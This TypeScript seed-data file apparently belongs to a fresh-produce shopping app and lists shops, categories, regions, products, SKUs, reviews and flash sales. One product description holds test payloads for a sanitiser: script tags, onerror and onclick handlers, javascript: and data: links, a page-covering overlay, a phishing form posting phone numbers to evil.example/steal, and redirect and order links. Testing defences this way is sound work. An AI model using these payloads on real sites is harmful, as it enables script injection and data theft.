// Seed data of the catalogue: shops, channels with their sub-categories, products with their SKUs, reviews, regions of origin, hot keywords and flash sales.
// Deterministic: the same records on every reset (flash-sale times are relative to the reset).

export interface ShopRecord {
  id: number
  name: string
  logo: string
  ship_promise_hours: number
  has_qualification: boolean
  contact_phone: string
  license_image: string
  business_scope: string
  created_at: string
  qualification_status: 'approved' | 'pending'
  business_license: boolean
}

export interface ChannelRecord {
  category_id: number
  name: string
}

/** A top category of the category tree: its channel, picture and sub-categories (none: the key is left out). */
export interface ChannelTreeRecord extends ChannelRecord {
  icon: string
  children?: ChannelRecord[]
}

export interface SkuRecord {
  id: number
  product_id: number
  specs: Record<string, string>
  specs_text: string
  price: number
  stock: number
  image: string
}

export interface ProductRecord {
  id: number
  shop_id: number | null
  category_id: number
  category_name: string
  /** The sub-category of the category tree; '' when it has none. */
  sub_category_name: string
  name: string
  subtitle: string
  main_image: string
  cover: string
  images: string[]
  video: string
  price: number
  /** null when the product has no struck price. */
  original_price: number | null
  market_price: number
  sales: number
  content: string
  /** Spec name → values, in display order; null for a product without spec groups. */
  specs: Record<string, string[]> | null
  min_buy: number
  max_buy: number
  tags: string[]
  on_shelf: boolean
  origin_id: number | null
  created_at: string
}

export interface ReviewRecord {
  id: number
  product_id: number
  user: { nickname: string; avatar: string }
  created_at: string
  sku_specs: string
  content: string
  images: string[]
  rating: number
  rating_text: string
  reply_content: string
}

export interface OriginRecord {
  id: number
  province: string
  name: string
  icon: string
  /** Place on the home's hot strip; null when not on it. */
  hot_rank: number | null
}

export interface FlashSaleItemRecord {
  product_id: number
  flash_price: string
  sold_count: number
}

export interface FlashSaleRecord {
  id: number
  /** Milliseconds from the reset to the sale's end. */
  ends_in_ms: number
  items: FlashSaleItemRecord[]
}

const pic = (name: string) => `/static/products/${name}.svg`

export const seedShops = (): ShopRecord[] => [
  { id: 1, name: '澄岚生鲜旗舰店', logo: pic('shop-fresh'), ship_promise_hours: 24, has_qualification: true, contact_phone: '400-820-1001', license_image: pic('license'), business_scope: '生鲜果蔬、预包装食品销售', created_at: '2021-03-18', qualification_status: 'approved', business_license: true },
  { id: 2, name: '五常米业专营店', logo: pic('shop-rice'), ship_promise_hours: 0, has_qualification: false, contact_phone: '0451-5398-2231', license_image: '', business_scope: '粮油米面', created_at: '2022-07-02', qualification_status: 'pending', business_license: false },
  { id: 3, name: '赣南果园直供', logo: '', ship_promise_hours: 72, has_qualification: true, contact_phone: '0797-816-3301', license_image: pic('license'), business_scope: '水果种植与销售', created_at: '2020-11-11', qualification_status: 'approved', business_license: true },
  { id: 4, name: '舟山海鲜码头', logo: pic('shop-sea'), ship_promise_hours: 48, has_qualification: false, contact_phone: '0580-220-8899', license_image: '', business_scope: '水产品销售', created_at: '2023-01-09', qualification_status: 'pending', business_license: false },
  // Approved with a scope on file but neither licence nor its picture.
  { id: 5, name: '云岭茶山合作社', logo: pic('shop-tea'), ship_promise_hours: 48, has_qualification: true, contact_phone: '0871-6633-2100', license_image: '', business_scope: '茶叶种植、初制与销售', created_at: '', qualification_status: 'approved', business_license: false },
]

/** Shop 1 is on air and shop 2 has a booked room: the live area seeds its rooms for these tenants. */
export const LIVE_SHOP_ID = 1
export const SCHEDULED_SHOP_ID = 2

export const seedChannels = (): ChannelRecord[] => [
  { category_id: 1, name: '新鲜水果' },
  { category_id: 2, name: '时令蔬菜' },
  { category_id: 3, name: '肉禽蛋品' },
  { category_id: 4, name: '海鲜水产' },
  { category_id: 5, name: '粮油米面' },
  { category_id: 6, name: '休闲零食' },
  { category_id: 7, name: '茶饮冲调' },
  { category_id: 8, name: '地方特产' },
  { category_id: 9, name: '滋补养生' },
  { category_id: 10, name: '厨房调味' },
]

/** The saved channel order of seeded users (others start from the first seven). */
export const seedUserChannels = (): Record<number, number[]> => ({ 1: [4, 1, 8, 2, 5] })

// Every region of origin at province level; the name is the province, since the app asks products by name.
const regions: ReadonlyArray<readonly [number, string, string]> = [
  [1, '北京', 'beijing'],
  [2, '甘肃', 'gansu'],
  [3, '福建', 'fujian'],
  [4, '澳门', 'aomen'],
  [5, '安徽', 'anhui'],
  [6, '重庆', 'chongqing'],
  [7, '黑龙江', 'heilongjiang'],
  [8, '河北', 'hebei'],
  [9, '海南', 'hainan'],
  [10, '贵州', 'guizhou'],
  [11, '广西', 'guangxi'],
  [12, '广东', 'guangdong'],
  [13, '江西', 'jiangxi'],
  [14, '吉林', 'jilin'],
  [15, '江苏', 'jiangsu'],
  [16, '河南', 'henan'],
  [17, '湖南', 'hunan'],
  [18, '湖北', 'hubei'],
  [19, '山西', 'shanxi'],
  [20, '山东', 'shandong'],
  [21, '宁夏', 'ningxia'],
  [22, '青海', 'qinghai'],
  [23, '内蒙古', 'neimenggu'],
  [24, '辽宁', 'liaoning'],
  [25, '西藏', 'xizang'],
  [26, '天津', 'tianjin'],
  [27, '台湾', 'taiwan'],
  [28, '上海', 'shanghai'],
  [29, '陕西', 'shaanxi'],
  [30, '四川', 'sichuan'],
  [31, '浙江', 'zhejiang'],
  [32, '云南', 'yunnan'],
  [33, '新疆', 'xinjiang'],
  [34, '香港', 'xianggang'],
]
// The home's hot strip, in its order.
const hotRegions = [7, 13, 9, 10, 20, 21, 17, 3]

export const seedOrigins = (): OriginRecord[] => regions.map(([id, name, pinyin]) => {
  const rank = hotRegions.indexOf(id)
  return { id, province: name, name, icon: `/static/origins/${pinyin}.png`, hot_rank: rank < 0 ? null : rank }
})

/** The search page's suggestions; every one finds products. */
export const seedHotKeywords = (): string[] => ['阳光玫瑰', '脐橙', '五常', '大闸蟹', '普洱', '土鸡蛋', '山核桃', '枸杞', '海参', '龙井', '芒果', '火腿']

// Sub-categories of each channel: a product belongs to the first whose words its name holds.
const subCategories: Record<number, Array<{ name: string; words: string[] }>> = {
  1: [
    { name: '葡萄提子', words: ['葡萄', '提'] }, { name: '柑橘橙柚', words: ['橙', '柑', '柚'] }, { name: '热带水果', words: ['芒'] },
    { name: '苹果梨', words: ['富士', '苹果', '梨'] }, { name: '莓果', words: ['莓'] }, { name: '瓜类', words: ['瓜'] },
  ],
  2: [{ name: '根茎薯类', words: ['山药', '薯'] }, { name: '叶菜花菜', words: ['娃娃菜', '西兰花'] }, { name: '瓜果辣椒', words: ['黄瓜', '椒'] }, { name: '鲜食玉米', words: ['玉米'] }],
  3: [{ name: '禽蛋', words: ['蛋'] }, { name: '猪牛羊肉', words: ['羊', '猪', '牛'] }, { name: '鸡鸭', words: ['鸡', '鸭'] }],
  4: [{ name: '蟹类', words: ['蟹'] }, { name: '鱼类', words: ['鱼'] }, { name: '虾贝', words: ['虾', '蚝', '贝'] }, { name: '海参', words: ['海参'] }],
  5: [{ name: '米类', words: ['米'] }, { name: '面粉面条', words: ['粉', '面'] }, { name: '食用油', words: ['油'] }],
  6: [{ name: '坚果炒货', words: ['核桃', '瓜子'] }, { name: '肉干肉脯', words: ['牛肉干', '肉脯'] }, { name: '果干蜜饯', words: ['芒果干', '果脯'] }, { name: '糖果', words: ['糖'] }],
  7: [{ name: '普洱黑茶', words: ['普洱', '黑茶'] }, { name: '绿茶', words: ['龙井'] }, { name: '花草茶', words: ['枸杞茶', '桂花', '姜茶'] }],
  8: [{ name: '腊味火腿', words: ['腊', '火腿'] }, { name: '干果糕点', words: ['大枣', '鲜花饼', '果脯'] }, { name: '酱料', words: ['豆瓣'] }],
  // 滋补养生 has none: the category rail shows 精选 alone.
  10: [{ name: '酱油醋', words: ['酱油', '醋'] }, { name: '香辛料', words: ['花椒', '料酒'] }, { name: '糖盐', words: ['红糖', '盐'] }],
}

// Tile pictures of the tree; 厨房调味 has none, so its tile shows its first character.
const channelIcons: Record<number, string> = {
  1: pic('channel-fruit'), 2: pic('channel-vegetables'), 3: pic('channel-meat-eggs'), 4: pic('channel-seafood'), 5: pic('channel-grain-oil'),
  6: pic('channel-snacks'), 7: pic('channel-tea'), 8: pic('channel-local'), 9: pic('channel-health'), 10: '',
}

export function seedChannelTree(): ChannelTreeRecord[] {
  return seedChannels().map((channel) => {
    const children = subCategories[channel.category_id]
    const node: ChannelTreeRecord = { ...channel, icon: channelIcons[channel.category_id] ?? '' }
    if (children) node.children = children.map((child, i) => ({ category_id: channel.category_id * 100 + i + 1, name: child.name }))
    return node
  })
}

function subCategoryOf(categoryId: number, name: string): string {
  return subCategories[categoryId]?.find((child) => child.words.some((word) => name.includes(word)))?.name ?? ''
}

// Region of each filler product's base name (none for the ones without a place).
const baseOrigins: Record<string, number> = {
  阳光玫瑰葡萄: 32, 赣南脐橙: 13, 海南贵妃芒: 9, 烟台红富士: 20, 丹东草莓: 24, 云南蓝莓: 32, 新疆哈密瓜: 33,
  山东铁棍山药: 20, 云南高原娃娃菜: 32, 寿光水果黄瓜: 20, 湖南线椒: 17, 东北黏玉米: 14,
  内蒙古羔羊排: 23, 三黄鸡: 12, 咸鸭蛋: 15,
  洞庭湖大闸蟹: 17, 舟山带鱼: 31, 大连海参: 24, 阳江生蚝: 12, 东海小黄鱼: 31,
  五常稻花香大米: 7, 河套雪花粉: 23, 小榨花生油: 20, 东北小米: 14, 荞麦挂面: 10,
  手剥山核桃: 31, 芒果干: 9, 牛肉干: 23, 猪肉脯: 15,
  云南古树普洱: 32, 西湖龙井: 31, 宁夏枸杞茶: 21, 安化黑茶: 17, 桂花乌龙: 3,
  湘西腊肉: 17, 金华火腿: 31, 新疆和田大枣: 33, 云南鲜花饼: 32, 北京果脯: 1, 四川郫县豆瓣: 30,
  长白山人参: 14, 宁夏枸杞: 21, 阿胶糕: 20, 铁皮石斛: 31,
  镇江香醋: 15, 汉源花椒: 30, 千禾料酒: 30, 古法红糖: 11,
}

// Per channel: product base names with their pictures, used to fill the feed.
const channelStock: Record<number, { items: ReadonlyArray<readonly [name: string, picture: string]>; unit: string; base: number }> = {
  1: { items: [['阳光玫瑰葡萄', 'grape'], ['赣南脐橙', 'navel-orange'], ['海南贵妃芒', 'mango'], ['烟台红富士', 'apple'], ['丹东草莓', 'strawberry'], ['云南蓝莓', 'blueberry'], ['新疆哈密瓜', 'hami-melon']], unit: '箱', base: 39.9 },
  2: { items: [['山东铁棍山药', 'yam'], ['云南高原娃娃菜', 'napa-cabbage'], ['寿光水果黄瓜', 'cucumber'], ['湖南线椒', 'chili'], ['东北黏玉米', 'corn'], ['有机西兰花', 'broccoli']], unit: '份', base: 12.8 },
  3: { items: [['散养土鸡蛋', 'egg'], ['内蒙古羔羊排', 'lamb-chop'], ['黑猪五花肉', 'pork-belly'], ['三黄鸡', 'chicken'], ['牛腱子肉', 'beef-shank'], ['咸鸭蛋', 'salted-duck-egg']], unit: '盒', base: 45 },
  4: { items: [['洞庭湖大闸蟹', 'crab'], ['舟山带鱼', 'hairtail'], ['大连海参', 'sea-cucumber'], ['厄瓜多尔白虾', 'shrimp'], ['阳江生蚝', 'oyster'], ['东海小黄鱼', 'yellow-croaker']], unit: '盒', base: 88 },
  5: { items: [['五常稻花香大米', 'rice'], ['河套雪花粉', 'flour'], ['小榨花生油', 'peanut-oil'], ['东北小米', 'millet'], ['荞麦挂面', 'buckwheat-noodles'], ['糙米', 'brown-rice']], unit: '袋', base: 29.9 },
  6: { items: [['手剥山核桃', 'walnut'], ['芒果干', 'dried-mango'], ['牛肉干', 'beef-jerky'], ['猪肉脯', 'pork-jerky'], ['南瓜子', 'pumpkin-seeds'], ['芝麻糖', 'sesame-candy']], unit: '袋', base: 19.9 },
  7: { items: [['云南古树普洱', 'puer'], ['西湖龙井', 'longjing'], ['宁夏枸杞茶', 'goji-tea'], ['安化黑茶', 'dark-tea'], ['桂花乌龙', 'osmanthus-oolong'], ['红糖姜茶', 'ginger-tea']], unit: '罐', base: 68 },
  8: { items: [['湘西腊肉', 'cured-pork'], ['金华火腿', 'ham'], ['新疆和田大枣', 'jujube'], ['云南鲜花饼', 'flower-cake'], ['北京果脯', 'preserved-fruit'], ['四川郫县豆瓣', 'doubanjiang']], unit: '份', base: 36 },
  9: { items: [['长白山人参', 'ginseng'], ['宁夏枸杞', 'goji'], ['即食燕窝', 'birds-nest'], ['阿胶糕', 'ejiao-cake'], ['铁皮石斛', 'dendrobium'], ['黑芝麻丸', 'sesame-balls']], unit: '盒', base: 128 },
  10: { items: [['零添加酱油', 'soy-sauce'], ['镇江香醋', 'vinegar'], ['汉源花椒', 'sichuan-pepper'], ['千禾料酒', 'cooking-wine'], ['古法红糖', 'brown-sugar'], ['岩盐', 'rock-salt']], unit: '瓶', base: 15.8 },
}

// The product names carry their own place, so the filler only varies the wording around them.
const namePrefixes = ['精选', '当季', '产地直发', '臻选', '家庭装', '人气', '新鲜', '甄选', '优选', '特惠']
const channelName = (id: number) => seedChannels().find((c) => c.category_id === id)?.name ?? ''

function descriptionHtml(name: string, image: string): string {
  return `<p>${name}，产地直发，新鲜到家。</p><p><img src="${image}" alt="${name}"></p><p>收到后请尽快食用，如有问题请联系客服。</p>`
}

function dayText(offset: number): string {
  const d = new Date(Date.UTC(2025, 5, 1) - offset * 86400000)
  return d.toISOString().slice(0, 10) + ' 10:00:00'
}

interface SeedCatalogue {
  products: ProductRecord[]
  skus: SkuRecord[]
}

export function seedCatalogue(): SeedCatalogue {
  const products: ProductRecord[] = []
  const skus: SkuRecord[] = []
  let skuId = 1
  const addSkus = (productId: number, list: Array<Omit<SkuRecord, 'id' | 'product_id'>>) => {
    for (const entry of list) skus.push({ id: skuId++, product_id: productId, ...entry })
  }
  const base = (over: Partial<ProductRecord> & Pick<ProductRecord, 'id' | 'name' | 'category_id' | 'main_image' | 'price'>): ProductRecord => ({
    shop_id: null,
    category_name: channelName(over.category_id),
    subtitle: '',
    cover: over.main_image,
    images: [over.main_image],
    video: '',
    original_price: Math.round(over.price * 1.4 * 10) / 10,
    market_price: Math.round(over.price * 1.6 * 10) / 10,
    sales: 0,
    content: descriptionHtml(over.name, over.main_image),
    specs: null,
    min_buy: 1,
    max_buy: 0,
    tags: [],
    on_shelf: true,
    origin_id: null,
    created_at: dayText(over.id),
    ...over,
    sub_category_name: subCategoryOf(over.category_id, over.name),
  })

  // 1: spec groups, one combination sold out, on air shop.
  products.push(base({
    id: 1, name: '阳光玫瑰葡萄 香印青提', subtitle: '颗颗饱满 脆甜无籽', category_id: 1, shop_id: 1, main_image: pic('grape'),
    images: [pic('grape'), pic('grape-bunch'), pic('grape-vine'), pic('grape-bowl'), pic('grape-box')], price: 39.9, original_price: 59.9, sales: 12345,
    specs: { 重量: ['2斤装', '5斤装'], 等级: ['精品果', '特级果'] }, tags: ['first_order'], origin_id: 9,
  }))
  addSkus(1, [
    { specs: { 重量: '2斤装', 等级: '精品果' }, specs_text: '2斤装 精品果', price: 39.9, stock: 0, image: pic('grape-box') },
    { specs: { 重量: '2斤装', 等级: '特级果' }, specs_text: '2斤装 特级果', price: 49.9, stock: 3, image: pic('grape-bunch') },
    { specs: { 重量: '5斤装', 等级: '精品果' }, specs_text: '5斤装 精品果', price: 79.9, stock: 20, image: '' },
    { specs: { 重量: '5斤装', 等级: '特级果' }, specs_text: '5斤装 特级果', price: 99.9, stock: 8, image: pic('grape') },
  ])
  // 2: one SKU, no groups, shop with a booked room, no ship promise (48 h shows).
  products.push(base({ id: 2, name: '五常稻花香大米 5kg', subtitle: '当季新米 软糯香甜', category_id: 5, shop_id: 2, main_image: pic('rice'), images: [pic('rice'), pic('rice-bag')], price: 69.9, original_price: 89, sales: 8890, tags: ['first_order'], origin_id: 7 }))
  addSkus(2, [{ specs: {}, specs_text: '5kg 真空装', price: 69.9, stock: 120, image: '' }])
  // 3: with a video, qualified shop.
  products.push(base({
    id: 3, name: '赣南脐橙 现摘现发', subtitle: '果园直供 酸甜多汁', category_id: 1, shop_id: 3, main_image: pic('navel-orange'), images: [pic('navel-orange'), pic('navel-orange-cut')],
    video: '/static/products/orchard.mp4', price: 29.9, original_price: 45, sales: 25600, specs: { 规格: ['5斤', '10斤'] }, tags: ['first_order'], origin_id: 13,
  }))
  addSkus(3, [
    { specs: { 规格: '5斤' }, specs_text: '5斤', price: 29.9, stock: 300, image: '' },
    { specs: { 规格: '10斤' }, specs_text: '10斤', price: 49.9, stock: 150, image: '' },
  ])
  // 4: out of stock.
  products.push(base({ id: 4, name: '洞庭湖大闸蟹 公蟹4两', subtitle: '鲜活直达', category_id: 4, shop_id: 4, main_image: pic('crab'), price: 168, sales: 960, specs: { 规格: ['4只装', '8只装'] }, origin_id: 17 }))
  addSkus(4, [
    { specs: { 规格: '4只装' }, specs_text: '4只装', price: 168, stock: 0, image: '' },
    { specs: { 规格: '8只装' }, specs_text: '8只装', price: 298, stock: 0, image: '' },
  ])
  // 5: off the shelf.
  products.push(base({ id: 5, name: '往季腊肠礼盒', category_id: 8, main_image: pic('sausage'), price: 88, sales: 40, on_shelf: false }))
  addSkus(5, [{ specs: {}, specs_text: '500g', price: 88, stock: 10, image: '' }])
  // 6: a description carrying markup that must never run.
  products.push(base({
    id: 6, name: '云南古树普洱 357g', subtitle: '十年陈 干仓存放', category_id: 7, shop_id: 1, main_image: pic('puer'), price: 268, sales: 520, tags: ['first_order'], origin_id: 32,
    content: '<p>古树春茶压制，汤色红浓。</p><script>window.__descriptionRan = true</script>'
      + '<IMG SRC="/static/products/tea-2.svg" width="999" onerror="window.__descriptionRan = true">'
      + "<img src='/static/products/tea-1.svg' style='width:2000px'>"
      + '<img alt="没有地址的图片">'
      + '<img src="x" onerror="window.__descriptionRan = true">'
      + '<p><a href="javascript:window.__descriptionRan = true">点我</a> <a href="https://example.com/tea">产地介绍</a></p>'
      + '<iframe src="https://example.com"></iframe><object data="/static/products/tea-1.svg"></object><embed src="/static/products/tea-1.svg">'
      + '<a href="data:text/html,<script>window.__descriptionRan=true</script>">数据链接</a>'
      + '<p onclick="window.__descriptionRan = true">冲泡建议：95℃沸水，首泡洗茶。</p>'
      // A layer that would cover the whole app, a form of its own, and links that would take over the app's page.
      + '<div data-layer style="position:fixed;inset:0;z-index:99999;background:rgba(192,24,47,0.3)">整页遮罩</div>'
      + '<form action="https://evil.example/steal"><input name="phone" placeholder="输入手机号领红包"><button type="submit">领取红包</button></form>'
      + '<p><a href="/\\evil.example/x">反斜杠链接</a> <a href="/pages/order/confirm?items=%5B%7B%22sku_id%22%3A1%2C%22quantity%22%3A99%7D%5D">站内下单</a>'
      + ' <a href="#/pages/product/detail?id=1&amp;from=description">看看葡萄</a></p>',
  }))
  addSkus(6, [{ specs: {}, specs_text: '', price: 268, stock: 30, image: '' }])
  // 7: no SKU at all.
  products.push(base({ id: 7, name: '预售 新疆和田大枣', subtitle: '即将上架', category_id: 8, main_image: pic('jujube'), price: 59, sales: 0 }))
  // 8: buying bounds.
  products.push(base({ id: 8, name: '散养土鸡蛋 30枚', subtitle: '两盒起购 每单限5盒', category_id: 3, shop_id: 1, main_image: pic('egg'), price: 36.5, sales: 4300, specs: { 规格: ['30枚'] }, min_buy: 2, max_buy: 5, tags: ['first_order'] }))
  addSkus(8, [{ specs: { 规格: '30枚' }, specs_text: '30枚', price: 36.5, stock: 50, image: '' }])
  // 9: two SKUs without groups.
  products.push(base({ id: 9, name: '小榨花生油 组合装', category_id: 5, main_image: pic('peanut-oil'), price: 59.9, sales: 2100 }))
  addSkus(9, [
    { specs: {}, specs_text: '1.8L', price: 59.9, stock: 40, image: '' },
    { specs: {}, specs_text: '5L', price: 129, stock: 15, image: '' },
  ])
  // 10: price sent as text with a trailing zero and no original price.
  products.push(base({ id: 10, name: '手剥山核桃 250g', category_id: 6, main_image: pic('walnut'), price: 12.5, sales: 99999, specs: { 口味: ['椒盐', '奶油'] }, origin_id: 31 }))
  products[products.length - 1].original_price = null
  addSkus(10, [
    { specs: { 口味: '椒盐' }, specs_text: '椒盐', price: 12.5, stock: 500, image: '' },
    { specs: { 口味: '奶油' }, specs_text: '奶油', price: 12.5, stock: 400, image: '' },
  ])

  // The rest of every channel: enough products that paging shows (28 per channel).
  let id = 11
  for (const channel of seedChannels()) {
    const stock = channelStock[channel.category_id]
    const already = products.filter((p) => p.category_id === channel.category_id).length
    for (let i = already; i < 28; i++) {
      const [baseName, pictureName] = stock.items[i % stock.items.length]
      const name = `${namePrefixes[(i + channel.category_id) % namePrefixes.length]}${baseName}`
      const picture = pic(pictureName)
      const price = Math.round((stock.base + ((i * 7) % 23) * 1.1) * 10) / 10
      const productId = id++
      products.push(base({
        id: productId, name: i % 5 === 0 ? `${name} ${stock.unit}装 产地直发 新鲜到家` : name, subtitle: i % 3 === 0 ? '' : '产地直发 坏果包赔',
        // The tea farm sells the tea that would otherwise go to the seafood shop.
        category_id: channel.category_id, shop_id: channel.category_id === 7 && i % 4 === 3 ? 5 : (i % 4) + 1, main_image: i % 9 === 4 ? '' : picture, cover: picture,
        images: [picture], price, sales: (i * 1373 + channel.category_id * 211) % 30000,
        specs: i % 2 === 0 ? { 规格: [`1${stock.unit}`, `2${stock.unit}`] } : null, tags: i % 11 === 0 ? ['first_order'] : [],
        origin_id: baseOrigins[baseName] ?? null,
      }))
      if (i % 2 === 0) {
        addSkus(productId, [
          { specs: { 规格: `1${stock.unit}` }, specs_text: `1${stock.unit}`, price, stock: 100 + i, image: '' },
          { specs: { 规格: `2${stock.unit}` }, specs_text: `2${stock.unit}`, price: Math.round(price * 1.9 * 10) / 10, stock: i % 7 === 0 ? 0 : 40, image: '' },
        ])
      } else {
        addSkus(productId, [{ specs: {}, specs_text: '标准装', price, stock: 60 + i, image: '' }])
      }
    }
  }
  return { products, skus }
}

const reviewer = (n: number) => ({ nickname: ['果园小王', '吃货阿珍', '', '老李家', '城南小厨', '甜甜圈'][n % 6], avatar: n % 3 === 2 ? '' : `/static/products/reviewer-${(n % 2) + 1}.svg` })

export function seedReviews(): ReviewRecord[] {
  const reviews: ReviewRecord[] = []
  let id = 1
  const add = (productId: number, r: Omit<ReviewRecord, 'id' | 'product_id' | 'user'>, n: number) => reviews.push({ id: id++, product_id: productId, user: reviewer(n), ...r })
  add(1, { created_at: '2025-05-28 09:12:00', sku_specs: '5斤装 特级果', content: '葡萄很甜，颗粒很大，家里老人孩子都爱吃。', images: [pic('grape'), pic('grape-box'), pic('grape-bunch'), pic('grape-vine'), pic('grape-bowl')], rating: 5, rating_text: '非常满意', reply_content: '感谢亲的支持，欢迎再次光临！' }, 0)
  add(1, { created_at: '2025-05-20T18:30:00', sku_specs: '2斤装 特级果', content: '包装很用心，冷链到家还是凉的。', images: [pic('grape-box')], rating: 5, rating_text: '非常满意', reply_content: '' }, 1)
  add(1, { created_at: '2025-05-11 21:05:00', sku_specs: '', content: '味道不错，个别有点软。', images: [], rating: 4, rating_text: '满意', reply_content: '已为您登记补偿，给您带来不便很抱歉。' }, 2)
  add(1, { created_at: '2025-04-30 08:00:00', sku_specs: '5斤装 精品果', content: '一般般。', images: [], rating: 3, rating_text: '一般', reply_content: '' }, 3)
  add(1, { created_at: '2025-04-02 12:00:00', sku_specs: '', content: '默认好评', images: [], rating: 0, rating_text: '', reply_content: '' }, 4)
  add(2, { created_at: '2025-05-26 10:00:00', sku_specs: '5kg 真空装', content: '米香浓郁，煮粥很好喝。', images: [pic('rice'), pic('rice-bag')], rating: 4, rating_text: '满意', reply_content: '' }, 5)
  add(2, { created_at: '2025-05-01 10:00:00', sku_specs: '5kg 真空装', content: '第二次回购了。', images: [], rating: 4, rating_text: '满意', reply_content: '谢谢老顾客！' }, 1)
  add(3, { created_at: '2025-05-21 15:40:00', sku_specs: '10斤', content: '橙子汁水足，剥开满手香。', images: [pic('navel-orange-cut')], rating: 5, rating_text: '非常满意', reply_content: '' }, 0)
  return reviews
}

export function seedFlashSales(): FlashSaleRecord[] {
  return [{
    id: 1,
    ends_in_ms: (26 * 3600 + 15 * 60) * 1000,
    items: [
      { product_id: 3, flash_price: '19.90', sold_count: 1523 },
      { product_id: 1, flash_price: '29.9', sold_count: 860 },
    ],
  }]
}
